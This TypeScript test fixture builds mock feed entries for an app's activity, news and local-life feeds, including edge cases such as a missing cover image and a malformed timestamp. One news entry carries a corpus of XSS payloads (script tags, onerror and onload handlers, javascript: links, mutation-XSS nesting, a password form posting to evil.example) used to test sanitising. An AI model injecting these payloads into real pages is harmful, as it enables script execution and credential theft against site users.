// The block world's feeds: popular activities (type 2), news (type 3) and local life (type 4), newest first,
// with the detail body of each entry. The news feed holds 27 entries, so its second page of 20 holds 7; one
// entry has a cover that is not there, and one body carries markup that must never run.

export interface FeedEntry {
  id: number
  msgType: number
  msgTitle?: string
  msgDesc: string
  coverImg: string
  readedCount: number
  occurrenceTime: number
  publishedTime: number | string
  msgInfo: string
}

/** Markup that a body may carry and the app must show harmlessly. */
export const XSS_CORPUS = [
  '<p>正文段落</p>',
  '<img src=x onerror="window.__xss=1;alert(1)">',
  '<script>window.__xss=1;alert(1)</script>',
  '<svg onload="window.__xss=1"><circle r="4"></circle></svg>',
  '<a href="javascript:window.__xss=1">点我</a>',
  '<a href="data:text/html,<script>alert(1)</script>">数据链接</a>',
  '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>',
  '<form action="https://evil.example/"><input name="pwd"><button>提交</button></form>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=1"></style></mglyph></table></mtext></math>',
  '<div style="background:url(javascript:window.__xss=1)">样式</div>',
  '<object data="https://evil.example/x.swf"></object>',
  '<table><tr><td>表格单元</td></tr></table>',
  '<img src="https://images.example/safe.png" alt="图片">',
  '<p><a href="https://news.example/article">原文链接</a></p>',
].join('\n')

export const XSS_ENTRY_ID = 3099

const BASE = Date.parse('2026-12-31T09:00:00+08:00')
const HOUR = 3600_000
const COVERS = ['cover1', 'cover2', 'cover3', 'cover4', 'cover5', 'cover6']

const body = (title: string, n: number) =>
  [
    `<h3>${title}</h3>`,
    `<p>这是第 ${n} 条资讯的正文第一段，介绍充电网络的最新进展。</p>`,
    `<p><img src="/static/feed/${COVERS[n % COVERS.length]}.png" alt="配图"></p>`,
    '<p>第二段：站点运营、<strong>充电优惠</strong>与社区活动。</p>',
    '<ul><li>要点一</li><li>要点二</li></ul>',
  ].join('')

function entries(): FeedEntry[] {
  const out: FeedEntry[] = []
  const add = (msgType: number, count: number, first: number, label: string) => {
    for (let i = 0; i < count; i++) {
      const id = first + i
      const title = `${label}第${i + 1}期`
      out.push({
        id,
        msgType,
        msgTitle: title,
        msgDesc: `${label}摘要 ${i + 1}`,
        coverImg: `/static/feed/${COVERS[i % COVERS.length]}.png`,
        readedCount: 100 + i * 7,
        occurrenceTime: BASE - i * HOUR,
        publishedTime: BASE - i * HOUR,
        msgInfo: body(title, i + 1),
      })
    }
  }
  add(2, 6, 2001, '热门活动')
  add(3, 27, 3001, '新闻动态')
  add(4, 5, 4001, '附近生活')
  const news = out.filter((e) => e.msgType === 3)
  news[4].coverImg = '/static/feed/missing.png'
  news[6].publishedTime = 'not a time'
  news[8].id = XSS_ENTRY_ID
  news[8].msgTitle = '安全测试'
  news[8].msgInfo = XSS_CORPUS
  return out
}

export const FEED = entries()
